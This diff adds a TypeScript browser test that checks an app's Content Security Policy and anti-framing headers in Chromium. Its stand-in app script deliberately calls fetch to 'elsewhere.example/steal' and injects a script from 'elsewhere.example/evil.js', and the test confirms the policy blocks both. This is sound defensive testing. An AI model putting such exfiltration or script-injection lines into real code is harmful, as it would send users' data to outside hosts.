@@ -1,0 +1,92 @@
+// The app origin's policy, as Chromium enforces it.
+import { mkdirSync, writeFileSync } from 'node:fs';
+import { createServer, type Server } from 'node:http';
+import type { AddressInfo } from 'node:net';
+import { join } from 'node:path';
+import { chromium, type Browser } from 'playwright-core';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { appCsp } from './app_csp';
+import { tempDir } from './testing/temp_dir';
+import { startTestServer, type TestServer } from './testing/test_server';
+
+// A stand-in for the built app: its own module script, a preview frame as the app makes one,
+// and a record of what the policy refused.
+const MAIN_JS = `
+window.refused = [];
+document.addEventListener('securitypolicyviolation', (e) => window.refused.push(e.violatedDirective));
+window.appLoaded = true;
+addEventListener('message', (e) => { if (e.data === 'preview ran') window.previewRan = true; });
+const frame = document.createElement('iframe');
+frame.sandbox = 'allow-scripts';
+frame.src = 'data:text/html,' + encodeURIComponent('<style>b{color:red}</style><script>parent.postMessage("preview ran", "*")<\\/script>');
+document.body.append(frame);
+fetch('https://elsewhere.example/steal').catch(() => {});
+const injected = document.createElement('script');
+injected.src = 'https://elsewhere.example/evil.js';
+document.body.append(injected);
+`;
+
+let s: TestServer;
+let browser: Browser;
+let hostile: Server;
+let hostileUrl: string;
+let removeDist: () => void;
+beforeAll(async () => {
+  const t = tempDir();
+  removeDist = t.remove;
+  mkdirSync(join(t.dir, 'dist'));
+  writeFileSync(
+    join(t.dir, 'dist', 'index.html'),
+    '<!doctype html><html><body><script type="module" src="/app/main.js"></script></body></html>',
+  );
+  writeFileSync(join(t.dir, 'dist', 'main.js'), MAIN_JS);
+  s = await startTestServer({ appDistDir: join(t.dir, 'dist') });
+  hostile = createServer((_req, res) =>
+    res
+      .setHeader('content-type', 'text/html')
+      .end(`<!doctype html><iframe src="${s.appUrl}/app/"></iframe>`),
+  );
+  await new Promise<void>((resolve) => hostile.listen(0, '127.0.0.1', resolve));
+  hostileUrl = `http://127.0.0.1:${(hostile.address() as AddressInfo).port}/`;
+  browser = await chromium.launch({ executablePath: '/usr/bin/chromium' });
+}, 30_000);
+afterAll(async () => {
+  await browser?.close();
+  hostile?.close();
+  await s?.stop();
+  removeDist?.();
+});
+
+describe('the app origin in Chromium', () => {
+  it('runs the app and its preview, and refuses scripts and connections elsewhere', async () => {
+    const page = await browser.newPage();
+    await page.goto(`${s.appUrl}/app/`);
+    await page.waitForFunction(() => (globalThis as { previewRan?: boolean }).previewRan === true);
+    await page.waitForFunction(() => (globalThis as { refused?: string[] }).refused!.length >= 2);
+    const refused = await page.evaluate(() => (globalThis as { refused?: string[] }).refused);
+    expect(refused).toEqual(expect.arrayContaining(['connect-src', 'script-src-elem']));
+    await page.close();
+  });
+
+  it('cannot be framed by another site', async () => {
+    const page = await browser.newPage();
+    await page.goto(hostileUrl);
+    await page.waitForTimeout(500);
+    const framed = page.frames().find((f) => f !== page.mainFrame());
+    const loaded = await framed
+      ?.evaluate(() => (globalThis as { appLoaded?: boolean }).appLoaded)
+      .catch(() => undefined);
+    expect(loaded).toBeUndefined();
+    await page.close();
+  });
+
+  it('answers every app address with the policy, client-side routes too', async () => {
+    for (const path of ['/app/', '/app/SignInPage', '/app/main.js']) {
+      const res = await s.fetchApp(path);
+      expect(res.headers.get('content-security-policy'), path).toBe(
+        appCsp(s.pageUrl, s.settings.appCspHosts),
+      );
+      expect(res.headers.get('x-frame-options'), path).toBe('DENY');
+    }
+  });
+});
